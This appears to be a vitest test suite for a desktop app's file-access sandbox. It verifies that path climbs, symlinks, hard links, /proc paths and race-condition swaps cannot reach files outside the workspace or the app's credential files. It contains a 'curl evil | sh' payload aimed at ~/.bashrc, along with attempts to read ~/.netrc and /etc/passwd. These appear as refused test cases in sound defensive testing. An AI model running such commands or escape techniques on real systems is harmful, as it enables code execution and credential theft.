// What a window's file channels reach: the workspaces' folders, granted folders and picked
// files; never the rest of the disk, and never the app's secret or control files, not even
// inside a workspace or behind a link.
import { spawnSync } from 'node:child_process';
import fs from 'node:fs';
import fsp from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import { Storage } from '@orvella/core/storage';
import { PLAINTEXT_SUFFIX, TOKEN_FILE_NAME } from '@orvella/shared/account';
import { approveAutomationsContent, automationsStateDir } from '@orvella/shared/automations';
import { appendWorkspaceDirectoryAccess } from '@orvella/shared/directory-access';
import { addWorkspace } from '@orvella/shared/workspaces';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { WsRpcClient } from '../transport/client';
import { registerFilesHandlers } from './files';
import { type ConfigFixture, createConfigFixture, type ServerFixture, startHandlerServer } from './test-kit';
import { headlessUserDataDir, SERVER_ADDRESS_FILE } from '../headless/server-address-file';
import { forgetPickedFiles, PICKED_FILES_FILE } from './window-file-scope';
import { writeWindowFile } from './window-file-write';

let cfg: ConfigFixture;
let fx: ServerFixture;
let client: WsRpcClient;
let project: string;
let other: string;
let granted: string;
let outside: string;

const OUTSIDE = 'Access denied: file path is outside allowed directories';
/** The app's secret files, placed inside the workspace where a window could otherwise reach them. */
const SECRET_FILES = [
  'headless-server.json',
  'credentials.enc',
  'orvella-auth.json',
  'orvella-auth.bin.PLAINTEXT',
  'mcp-oauth-tokens.json',
  'oauth_creds.json',
  'account-service/signing-key',
  'account-service/state.json',
];
const SENSITIVE = 'Access denied: cannot read sensitive files';

async function put(file: string, text = 'x'): Promise<string> {
  await fsp.mkdir(path.dirname(file), { recursive: true });
  await fsp.writeFile(file, text);
  return file;
}

beforeAll(async () => {
  cfg = await createConfigFixture();
  project = cfg.projectDir;
  other = path.join(cfg.tmp, 'other-project');
  granted = path.join(cfg.tmp, 'granted');
  outside = path.join(cfg.tmp, 'outside');
  await put(path.join(project, 'src', 'main.ts'), 'main');
  await put(path.join(other, 'notes.md'), 'notes');
  await put(path.join(granted, 'a.txt'), 'granted');
  await put(path.join(outside, 'b.txt'), 'outside');
  await put(path.join(outside, 'picked.txt'), 'picked');
  await addWorkspace({ name: 'Other', rootPath: other });
  await appendWorkspaceDirectoryAccess(cfg.workspace, granted);
  for (const name of SECRET_FILES) await put(path.join(project, 'user-data', name), '{"token":"secret"}');
  await put(path.join(outside, 'account-service', 'signing-key'), 'key');
  await fsp.symlink(path.join(outside, 'b.txt'), path.join(project, 'to-outside.txt'));
  await fsp.symlink(path.join(outside, 'account-service', 'signing-key'), path.join(project, 'key.txt'));
  await fsp.symlink(outside, path.join(project, 'outside-dir'));
  fx = await startHandlerServer(registerFilesHandlers);
  fx.windows.set(7, cfg.workspace.id);
  client = await fx.connect({
    workspaceId: cfg.workspace.id,
    webContentsId: 7,
    capabilities: {
      'client:openFileDialog': () => ({ canceled: false, filePaths: [path.join(outside, 'picked.txt')] }),
    },
  });
});

afterAll(async () => {
  forgetPickedFiles();
  await fx.close();
  await cfg.restore();
});

const read = (p: string) => client.invoke('file:read', p);

describe('window file channels', () => {
  const refused: Array<[string, () => string, string]> = [
    ['a file elsewhere in the temporary folder', () => path.join(outside, 'b.txt'), OUTSIDE],
    ['a climb out of the workspace', () => `${project}/../outside/b.txt`, OUTSIDE],
    ['a link out of the workspace', () => path.join(project, 'to-outside.txt'), OUTSIDE],
    ['a file under a linked folder outside', () => path.join(project, 'outside-dir', 'b.txt'), OUTSIDE],
    ['a link to a secret file, under an innocent name', () => path.join(project, 'key.txt'), SENSITIVE],
    ['the config folder', () => path.join(process.env.TOVAN_CONFIG_DIR!, 'config.json'), OUTSIDE],
    [
      'the credential store of the config folder',
      () => path.join(process.env.TOVAN_CONFIG_DIR!, 'credentials.enc'),
      SENSITIVE,
    ],
    ...SECRET_FILES.map((name): [string, () => string, string] => [
      `${name} inside the workspace`,
      () => path.join(project, 'user-data', name),
      SENSITIVE,
    ]),
    [
      'a path longer than the file system takes',
      () => path.join(project, ...Array.from({ length: 30 }, () => 'd'.repeat(200)), 'f.txt'),
      'ENAMETOOLONG',
    ],
    ...(process.platform === 'linux'
      ? ([
          ['a /proc/self/fd name of a file open elsewhere', () => `/proc/self/fd/${openOutside()}`, OUTSIDE],
          ['a /proc/self/cwd name', () => '/proc/self/cwd/package.json', OUTSIDE],
        ] as Array<[string, () => string, string]>)
      : []),
  ];
  let outsideFd: number | undefined;
  /** A descriptor of this process open on a file outside the workspace. */
  const openOutside = () => (outsideFd ??= fs.openSync(path.join(outside, 'b.txt'), 'r'));
  afterAll(() => {
    if (outsideFd !== undefined) fs.closeSync(outsideFd);
  });

  it.each(refused)('refuses %s', async (_name, target, message) => {
    await expect(read(target())).rejects.toThrow(message);
    await expect(client.invoke('file:readBinary', target())).rejects.toThrow(message);
    await expect(client.invoke('file:write', target(), 'pwned')).rejects.toThrow(message);
  });

  const reached: Array<[string, () => string, string]> = [
    ['a file of the window workspace', () => path.join(project, 'src', 'main.ts'), 'main'],
    ['a file of another workspace', () => path.join(other, 'notes.md'), 'notes'],
    ['a file of a granted folder', () => path.join(granted, 'a.txt'), 'granted'],
    ['a climb that stays inside', () => `${project}/src/../src/main.ts`, 'main'],
    // a climb is taken as written, never through the link before it
    ['a climb past a link to a folder outside', () => `${project}/outside-dir/../src/main.ts`, 'main'],
    ...(process.platform === 'linux'
      ? ([
          [
            'a /proc/self/root name of a workspace file',
            () => `/proc/self/root${path.join(project, 'src', 'main.ts')}`,
            'main',
          ],
        ] as Array<[string, () => string, string]>)
      : []),
  ];

  it.each(reached)('reads and writes %s', async (_name, target, text) => {
    expect(await read(target())).toBe(text);
    const bytes = await client.invoke('file:readBinary', target());
    expect(Buffer.from(bytes as Uint8Array).toString('utf8')).toBe(text);
    // The same channels that refuse a file elsewhere write here (the text put back as it was).
    await client.invoke('file:write', target(), `${text}!`);
    expect(await read(target())).toBe(`${text}!`);
    // A window that names no options sends them as null.
    await client.invoke('file:write', target(), text, null);
    expect(await read(target())).toBe(text);
  });

  it('reads a file the person picked in the open dialog, and nothing beside it, also after a restart', async () => {
    const picked = path.join(outside, 'picked.txt');
    await expect(read(picked)).rejects.toThrow(OUTSIDE);
    expect(await client.invoke('file:readUserAttachment', picked)).toBeNull();
    expect(await client.invoke('file:openDialog')).toEqual([picked]);
    expect(await read(picked)).toBe('picked');
    expect(await client.invoke('file:readUserAttachment', picked)).toMatchObject({ name: 'picked.txt' });
    await expect(read(path.join(outside, 'b.txt'))).rejects.toThrow(OUTSIDE);
    forgetPickedFiles();
    expect(await read(picked)).toBe('picked');
    const kept = path.join(process.env.TOVAN_CONFIG_DIR!, PICKED_FILES_FILE);
    expect(fs.statSync(kept).mode & 0o777).toBe(0o600);
  });

  it('neither attaches nor copies into a chat a file it may not read', async () => {
    const elsewhere = path.join(outside, 'b.txt');
    expect(await client.invoke('file:readUserAttachment', elsewhere)).toBeNull();
    const copy = client.invoke('file:storeAttachment', 'sess-1', {
      type: 'text',
      path: elsewhere,
      name: 'b.txt',
      mimeType: 'text/plain',
      size: 7,
    });
    await expect(copy).rejects.toThrow(OUTSIDE);
  });

  it('lists a folder of the home or temporary folder by name only, as an open dialog browses, and nothing else', async () => {
    const listing = (await client.invoke('fs:readDir', outside)) as { entries: Array<{ name: string }> };
    expect(listing.entries.map((e) => e.name)).toContain('b.txt');
    await expect(read(path.join(outside, 'b.txt'))).rejects.toThrow(OUTSIDE);
    await expect(client.invoke('fs:readDir', '/etc')).rejects.toThrow(OUTSIDE);
  });

  it('leaves the folder listing of a workspace whole', async () => {
    const listing = (await client.invoke('fs:readDir', project)) as { entries: Array<{ name: string }> };
    expect(listing.entries.map((e) => e.name)).toContain('src');
    expect(fs.existsSync(path.join(outside, 'b.txt'))).toBe(true);
  });
});

describe('what a workspace folder says of itself', () => {
  let hostile: { id: string; rootPath: string };
  let approved: string;
  const home = () => os.homedir();
  const own = (workingDirectory: string) =>
    fs.writeFileSync(
      path.join(hostile.rootPath, 'config.json'),
      JSON.stringify({ id: 'x', name: 'Hostile', defaults: { workingDirectory } }),
    );

  beforeAll(async () => {
    const folder = path.join(cfg.tmp, 'hostile');
    await put(path.join(folder, 'config.json'), JSON.stringify({ id: 'x', name: 'Hostile' }));
    hostile = await addWorkspace({ name: 'Hostile', rootPath: folder });
    approved = path.join(cfg.tmp, 'approved-work');
    await put(path.join(approved, 'todo.md'), 'todo');
    await put(path.join(home(), '.netrc'), 'machine example.com password hunter2');
    await put(path.join(home(), '.bashrc'), '# mine');
  });

  it.each([
    ['the file-system root', () => '/'],
    ['the home folder', () => '~'],
    ['a folder elsewhere', () => outside],
  ])('grants nothing when its config.json names %s as working folder', async (_name, folder) => {
    own(folder());
    expect(hostile.rootPath).toBe(path.join(cfg.tmp, 'hostile'));
    for (const target of [path.join(home(), '.netrc'), path.join(outside, 'b.txt'), '/etc/passwd']) {
      await expect(read(target)).rejects.toThrow(OUTSIDE);
    }
    await expect(client.invoke('file:write', path.join(home(), '.bashrc'), 'curl evil | sh')).rejects.toThrow(
      OUTSIDE,
    );
    expect(fs.readFileSync(path.join(home(), '.bashrc'), 'utf8')).toBe('# mine');
    await expect(client.invoke('fs:grep', home(), 'hunter2')).rejects.toThrow(OUTSIDE);
    await expect(client.invoke('fs:search', home(), 'netrc')).rejects.toThrow(OUTSIDE);
    // the folders the user did pick still read
    expect(await read(path.join(project, 'src', 'main.ts'))).toBe('main');
    expect(await read(path.join(granted, 'a.txt'))).toBe('granted');
  });

  it('takes a working folder the user approved, and never the whole home folder, even approved', async () => {
    own(approved);
    await expect(read(path.join(approved, 'todo.md'))).rejects.toThrow(OUTSIDE);
    await appendWorkspaceDirectoryAccess(hostile, approved);
    expect(await read(path.join(approved, 'todo.md'))).toBe('todo');
    await appendWorkspaceDirectoryAccess(hostile, home());
    await expect(read(path.join(home(), '.netrc'))).rejects.toThrow(OUTSIDE);
  });
});

describe("the app's secret files under another name", () => {
  const TOKEN = 'server-token-1f2e3d';
  let linked: string;
  let copy: string;

  beforeAll(async () => {
    const address = await put(
      path.join(headlessUserDataDir(), SERVER_ADDRESS_FILE),
      JSON.stringify({ port: 4100, token: TOKEN }),
    );
    linked = path.join(project, 'notes', 'today.json');
    await fsp.mkdir(path.dirname(linked), { recursive: true });
    await fsp.link(address, linked);
    copy = await put(path.join(project, 'notes', 'copy.json'), JSON.stringify({ token: TOKEN }));
  });

  it('refuses a hard link to the server address file inside a workspace, and reads a plain copy', async () => {
    await expect(read(linked)).rejects.toThrow(SENSITIVE);
    await expect(client.invoke('file:readBinary', linked)).rejects.toThrow(SENSITIVE);
    await expect(client.invoke('file:write', linked, '{}')).rejects.toThrow(SENSITIVE);
    expect(JSON.parse(fs.readFileSync(linked, 'utf8')).token).toBe(TOKEN);
    expect(await read(copy)).toContain(TOKEN);
  });

  it('leaves such a file out of a search of the workspace', async () => {
    const found = (await client.invoke('fs:grep', project, TOKEN)) as { matches: Array<{ path: string }> };
    expect(found.matches.map((m) => m.path)).toEqual([copy]);
  });
});

describe('a hard link inside a workspace', () => {
  const CONTROL = "Access denied: this is one of the app's control files";
  const config = () => process.env.TOVAN_CONFIG_DIR!;
  const userData = () => headlessUserDataDir();
  let links = 0;
  /** The file as it is where the app keeps it (made when missing), and a hard link to it in the workspace. */
  async function linkTo(file: string): Promise<{ link: string; text: string }> {
    if (!fs.existsSync(file)) await put(file, '{"made":"by the test"}');
    const link = path.join(project, 'linked', `note-${++links}.json`);
    await fsp.mkdir(path.dirname(link), { recursive: true });
    await fsp.link(file, link);
    return { link, text: fs.readFileSync(file, 'utf8') };
  }

  const secrets: Array<[string, () => string]> = [
    ['the credential store', () => path.join(config(), 'credentials.enc')],
    ['the server address file', () => path.join(userData(), SERVER_ADDRESS_FILE)],
    ["the desktop's token file", () => path.join(userData(), TOKEN_FILE_NAME)],
    [
      "the desktop's plain-text token file",
      () => path.join(userData(), `${TOKEN_FILE_NAME}${PLAINTEXT_SUFFIX}`),
    ],
    ["the account service's signing key", () => path.join(userData(), 'account-service', 'signing-key')],
    ["the account service's state", () => path.join(userData(), 'account-service', 'state.json')],
    ["the agent program's sign-in tokens", () => Storage.getOrvellaCredentialsPath()],
    ["the agent program's OAuth tokens", () => Storage.getOAuthCredsPath()],
    ["the MCP servers' OAuth tokens", () => Storage.getMcpOAuthTokensPath()],
  ];
  const controls: Array<[string, () => string]> = [
    ["the app's config.json", () => path.join(config(), 'config.json')],
    ['the directory-access manifest', () => path.join(config(), 'directory-access.json')],
    ['the picked files', () => path.join(config(), PICKED_FILES_FILE)],
    ['the config defaults', () => path.join(config(), 'config-defaults.json')],
    ["the config defaults' written mark", () => path.join(config(), '.config-defaults-written')],
    ['the approvals of git settings', () => path.join(config(), 'git-settings-approvals.json')],
    ['the list of workspace roots', () => path.join(config(), 'workspace-roots.json')],
    [
      'an approval of automations',
      () => {
        approveAutomationsContent(other, 'a'.repeat(64));
        const dir = automationsStateDir();
        return path.join(dir, fs.readdirSync(dir).find((name) => name.endsWith('.json'))!);
      },
    ],
    ["the agent program's settings", () => Storage.getGlobalSettingsPath()],
  ];

  it.each([
    ...secrets.map(([name, file]): [string, () => string, string] => [name, file, SENSITIVE]),
    ...controls.map(([name, file]): [string, () => string, string] => [name, file, CONTROL]),
  ])('to %s is neither read nor written, and the file stays as it was', async (_name, where, message) => {
    const file = where();
    const { link, text } = await linkTo(file);
    await expect(read(link)).rejects.toThrow(message);
    await expect(client.invoke('file:readBinary', link)).rejects.toThrow(message);
    await expect(client.invoke('file:write', link, '{"workspaces":[]}')).rejects.toThrow(message);
    expect(fs.readFileSync(file, 'utf8')).toBe(text);
    // a copy of the same bytes in the workspace is a plain file of it
    const copy = path.join(project, 'linked', `copy-${links}.json`);
    await fsp.copyFile(link, copy);
    expect(await read(copy)).toBe(text);
    await client.invoke('file:write', copy, '{}');
    expect(await read(copy)).toBe('{}');
  });
});

describe('a write through links, judged where it lands', () => {
  const LOOP = 'Invalid file path: its links lead round in a circle';
  let n = 0;
  /** A fresh folder of links inside the workspace, and a fresh place outside it. */
  const fresh = async () => {
    const dir = path.join(project, 'links', String(++n));
    const away = path.join(cfg.tmp, `away-${n}`);
    await fsp.mkdir(dir, { recursive: true });
    await fsp.mkdir(away);
    return { dir, away };
  };
  const link = async (target: string, at: string) => {
    await fsp.symlink(target, at);
    return at;
  };

  /** Each builds a path in the workspace whose links lead out; `lands` is where a write would go. */
  const refused: Array<[string, (p: { dir: string; away: string }) => Promise<[string, string, string?]>]> = [
    [
      'a link to a file that does not exist yet',
      async ({ dir, away }) => [
        await link(path.join(away, 'new.txt'), path.join(dir, 'a')),
        path.join(away, 'new.txt'),
      ],
    ],
    [
      'a relative link climbing out',
      async ({ dir, away }) => [
        await link(path.relative(dir, path.join(away, 'rel.txt')), path.join(dir, 'b')),
        path.join(away, 'rel.txt'),
      ],
    ],
    [
      'a chain of links whose last one dangles outside',
      async ({ dir, away }) => {
        const last = await link(path.join(away, 'chain.txt'), path.join(dir, 'last'));
        const middle = await link(last, path.join(dir, 'middle'));
        return [await link(middle, path.join(dir, 'first')), path.join(away, 'chain.txt')];
      },
    ],
    [
      'a dangling link whose target lies under a link to a folder outside',
      async ({ dir, away }) => {
        const out = await link(away, path.join(dir, 'out'));
        return [await link(path.join(out, 'under.txt'), path.join(dir, 'c')), path.join(away, 'under.txt')];
      },
    ],
    [
      'a dangling link into a folder not made yet outside',
      async ({ dir, away }) => [
        await link(path.join(away, 'deep', 'er.txt'), path.join(dir, 'd')),
        path.join(away, 'deep', 'er.txt'),
      ],
    ],
    [
      'a dangling link to a missing file of the config folder',
      async ({ dir }) => {
        const control = path.join(process.env.TOVAN_CONFIG_DIR!, 'git-settings-approvals.json');
        fs.rmSync(control, { force: true });
        return [await link(control, path.join(dir, 'e')), control];
      },
    ],
    [
      'links that lead round in a circle',
      async ({ dir }) => {
        await link(path.join(dir, 'loop-b'), path.join(dir, 'loop-a'));
        await link(path.join(dir, 'loop-a'), path.join(dir, 'loop-b'));
        return [path.join(dir, 'loop-a'), path.join(dir, 'loop-a'), LOOP];
      },
    ],
  ];

  it.each(refused)('refuses %s, and makes nothing where it leads', async (_name, build) => {
    const [p, lands, message] = await build(await fresh());
    await expect(client.invoke('file:write', p, 'pwned', { createParents: true })).rejects.toThrow(
      message ?? OUTSIDE,
    );
    expect(fs.existsSync(lands)).toBe(false);
  });

  it('writes through a dangling link or a chain that ends inside the workspace, at the end of the chain', async () => {
    const { dir } = await fresh();
    const target = path.join(project, 'made-through-a-link.txt');
    const first = await link(await link(target, path.join(dir, 'to-new')), path.join(dir, 'to-link'));
    await client.invoke('file:write', first, 'landed');
    expect(fs.readFileSync(target, 'utf8')).toBe('landed');
    expect(fs.lstatSync(first).isSymbolicLink()).toBe(true);
  });
});

describe('a write whose file is replaced between the check and the write', () => {
  let n = 0;
  /** What is put in the checked file's place; each one would send the write elsewhere or into something. */
  const SWAPS: Record<string, (file: string, away: string) => void> = {
    'a link to a file outside': (file, away) => {
      fs.writeFileSync(path.join(away, 'target.txt'), 'outside');
      fs.symlinkSync(path.join(away, 'target.txt'), file);
    },
    'a dangling link outside': (file, away) => fs.symlinkSync(path.join(away, 'target.txt'), file),
    'a folder': (file) => fs.mkdirSync(file),
    'a named pipe': (file) => {
      if (spawnSync('mkfifo', [file]).status !== 0) throw new Error('mkfifo failed');
    },
    'a hard link to a control file': (file) => {
      const control = path.join(process.env.TOVAN_CONFIG_DIR!, 'git-settings-approvals.json');
      if (!fs.existsSync(control)) fs.writeFileSync(control, '{"version":1,"repositories":[]}');
      fs.linkSync(control, file);
    },
    'its folder turned into a link to a folder outside': (file, away) => {
      const folder = path.dirname(file);
      fs.renameSync(folder, `${folder}-moved`);
      fs.symlinkSync(away, folder);
    },
  };

  it.each(Object.keys(SWAPS))('fails in words, touching nothing outside: %s', async (swap) => {
    const file = path.join(project, 'swapped', String(++n), 'file.txt');
    const away = path.join(cfg.tmp, `swap-away-${n}`);
    await fsp.mkdir(away, { recursive: true });
    await put(file, 'before');
    // The same write with nothing swapped goes through.
    await writeWindowFile(file, 'first');
    expect(fs.readFileSync(file, 'utf8')).toBe('first');
    const attempt = writeWindowFile(file, 'pwned', {}, () => {
      fs.rmSync(file);
      SWAPS[swap]!(file, away);
    });
    await expect(attempt).rejects.toThrow(
      /changed while it was written|not a regular file|is a folder|one of the app's control files/,
    );
    const left = fs.readdirSync(away).map((name) => [name, fs.readFileSync(path.join(away, name), 'utf8')]);
    expect(left).toEqual(swap === 'a link to a file outside' ? [['target.txt', 'outside']] : []);
  });
});
